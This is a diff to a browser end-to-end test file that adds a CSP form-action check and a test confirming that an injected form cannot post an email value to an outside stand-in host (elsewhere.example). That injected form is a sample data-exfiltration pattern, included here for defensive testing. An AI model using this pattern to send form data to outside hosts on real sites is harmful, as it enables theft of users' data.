@@ -21,6 +21,7 @@ test('the page carries the policy', async ({ page }) => {
   expect(policy).toContain("script-src 'self';")
   expect(policy).toContain("object-src 'none'")
   expect(policy).toContain("base-uri 'self'")
+  expect(policy).toContain("form-action 'self'")
   expect(policy).not.toMatch(/unsafe-eval|script-src[^;]*unsafe-inline/)
 })
 
@@ -37,4 +38,28 @@ test('markup that reached the page runs no script', async ({ page, watch }) => {
   await expect(page.locator('select[name="business"]')).toBeVisible()
   expect(await inject(page)).toBe(0)
   await expect.poll(() => violations).toEqual(['script-src-attr'])
+})
+
+test('a form that reached the page cannot post what it holds to another site', async ({ page, watch }) => {
+  watch.allow(/CSP violation|violates the following Content Security Policy directive/)
+  const violations: string[] = []
+  await page.exposeFunction('__violation', (directive: string) => violations.push(directive))
+  await page.addInitScript(() => document.addEventListener('securitypolicyviolation', (e) => (window as unknown as { __violation(d: string): void }).__violation(e.violatedDirective)))
+  await page.goto('/')
+  await expect(page.locator('select[name="business"]')).toBeVisible()
+  const posted: string[] = []
+  page.on('request', (request) => request.url().startsWith('http://elsewhere.example') && posted.push(request.url()))
+  await page.evaluate(() => {
+    const form = document.createElement('form')
+    form.method = 'post'
+    form.action = 'http://elsewhere.example/collect'
+    form.innerHTML = '<input name="email" value="client@example.com">'
+    document.body.append(form)
+    form.submit()
+    form.remove()
+  })
+  await expect.poll(() => violations).toEqual(['form-action'])
+  expect(posted).toEqual([])
+  // the app stays where it was (read in the page: the runner waits for the blocked navigation)
+  expect(await page.evaluate(() => [location.pathname, document.querySelectorAll('select[name="business"]').length])).toEqual(['/', 1])
 })
